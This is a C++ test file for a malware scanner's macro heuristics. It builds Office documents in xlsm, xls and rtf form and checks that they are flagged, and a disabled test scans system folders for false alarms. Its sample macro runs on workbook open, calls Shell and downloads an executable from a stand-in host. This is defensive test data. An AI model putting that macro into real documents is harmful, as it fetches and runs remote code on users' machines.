// Office documents through the facade: macro text extracted, scored and
// reported; and (disabled by default) a scan of this system's script and
// document folders that must give no heuristic detection.
#include <fcntl.h>
#include <ftw.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <cstdlib>
#include <fstream>
#include <iostream>
#include <string>

#include "agent/engine/engine.h"
#include "agent/engine/formate/archiv_testbau.h"
#include "agent/engine/formate/dokument_testbau.h"
#include "agent/engine/formate/makro.h"
#include "agent/engine/formate/mitglied.h"
#include "agent/engine/formate/typ.h"
#include "agent/engine/heuristik/heuristik.h"
#include "agent/engine/satz_testbau.h"

namespace norva::engine {

using formate::ArchivArt;

using formate::archivBudget;
using formate::DateiLeser;
using formate::ErkenneTyp;
using formate::makroText;
using formate::MakroText;
using formate::ooxmlMakro;
using formate::TypErkennung;

namespace {

using testhilfe::TempOrdner;
namespace testbau = formate::testbau;

const std::string kQuelle =
    "Sub Workbook_Open()\r\n  Shell(\"cmd\")\r\n  URLDownloadToFile 0, \"http://x.example/a\", \"a.exe\", 0, 0\r\n"
    "End Sub\r\n";

TEST(MakroEngine, DokumenteMitMakro) {
  TempOrdner t;
  const std::string projekt = std::string(8, '\0') + testbau::ModulStrom(kQuelle);
  const std::string ole =
      testbau::OleDokument({{"_VBA_PROJECT", std::string(8, '\0')}, {"Modul1", testbau::ModulStrom(kQuelle)}}, true);
  struct Fall {
    std::string name, inhalt;
  } faelle[] = {
      {"a.xlsm",
       formate::testhilfe::BaueZip({{"[Content_Types].xml", "<Types/>"}, {"xl/vbaProject.bin", projekt}})},
      {"a.xls", ole},
      {"a.rtf", testbau::RtfMit(ole)},
  };
  auto eng = Engine::Neu(nullptr);
  auto ctx = basis::Kontext::Hintergrund();
  for (const Fall& f : faelle) {
    Ergebnis r = eng->PruefeDatei(ctx, t.Datei(f.name, f.inhalt));
    ASSERT_TRUE(r.Erkennung_) << f.name;
    EXPECT_EQ(r.Erkennung_->Name, "Heuristik.Makro.Shell") << f.name;
    EXPECT_EQ(r.Erkennung_->Schwere, "hoch") << f.name;
  }
  // A document without macros stays clean.
  Ergebnis r = eng->PruefeDatei(
      ctx, t.Datei("b.docx", formate::testhilfe::BaueZip({{"word/document.xml", "<w:document/>"}})));
  EXPECT_FALSE(r.Erkennung_);
}

// Scans /usr/share, /usr/lib/python3 and /etc with the heuristics alone and
// prints every score of 60 or more and the highest one. The findings the
// rules give there on purpose are listed in
// agent/signaturen/fehlalarme_bekannt.txt, which the false-positive check of
// the whole program (CTest signaturen_fehlalarme_usr) enforces. Run by hand:
//   norva_engine_test --gtest_also_run_disabled_tests --gtest_filter='*SystemOrdner*'
struct hoechste {
  int punkte = -1;
  std::string pfad, gruende;
};
hoechste gHoechste;
int gDateien = 0, gErkannt = 0;

int besuche(const char* pfad, const struct stat* st, int art, struct FTW*) {
  if (art != FTW_F || !S_ISREG(st->st_mode) || st->st_size > 209715200) return 0;
  const int fd = ::open(pfad, O_RDONLY | O_CLOEXEC | O_NOFOLLOW);
  if (fd < 0) return 0;
  DateiLeser ra(fd);
  const int64_t groesse = st->st_size;
  auto kopf = ra.Lies(0, static_cast<size_t>(std::min<int64_t>(groesse, 4096)));
  const std::string name = std::string(pfad).substr(std::string(pfad).rfind('/') + 1);
  if (kopf.ok()) {
    const TypErkennung te = ErkenneTyp(*kopf, name);
    // The same kept beginning and macro text as the facade hands over.
    const int64_t behalten = te.typ == Typ::ELF ? 65536 : te.typ == Typ::PDF ? 4194304 : 2097152;
    auto inhalt = ra.Lies(0, static_cast<size_t>(std::min<int64_t>(groesse, behalten)));
    MakroText makro;
    if (te.typ == Typ::Office) {
      archivBudget budget;
      if (te.archiv == ArchivArt::Zip) {
        makro = ooxmlMakro(ra, groesse, budget);
      } else if (groesse <= 16777216) {
        auto ganz = ra.Lies(0, static_cast<size_t>(groesse));
        if (ganz.ok()) makro = makroText(*ganz);
      }
    }
    if (inhalt.ok()) {
      heuristik::heuristikEingabe e;
      e.name = name;
      e.pfad = pfad;
      e.typ = te.typ;
      e.groesse = groesse;
      e.ra = &ra;
      e.inhalt = te.typ == Typ::Office ? std::string_view(makro.text) : std::string_view(*inhalt);
      e.makro = makro.vba;
      heuristik::wertung w = heuristik::heuristik(e);
      ++gDateien;
      if (w.punkte >= 60) {
        ++gErkannt;
        std::cout << "ERKANNT " << w.punkte << " " << pfad << "\n";
      }
      if (w.punkte > gHoechste.punkte) {
        std::string g;
        for (const auto& s : w.gruende) g += s + "; ";
        gHoechste = {w.punkte, pfad, g};
      }
    }
  }
  ::close(fd);
  return 0;
}

TEST(MakroEngine, DISABLED_SystemOrdner) {
  for (const char* wurzel : {"/usr/share", "/usr/lib/python3", "/etc"}) {
    ::nftw(wurzel, besuche, 32, FTW_PHYS);
  }
  std::cout << gDateien << " Dateien, höchste Wertung " << gHoechste.punkte << " " << gHoechste.pfad << ": "
            << gHoechste.gruende << "\n";
  std::cout << gErkannt << " Dateien mit 60 Punkten oder mehr\n";
}

}  // namespace
}  // namespace norva::engine
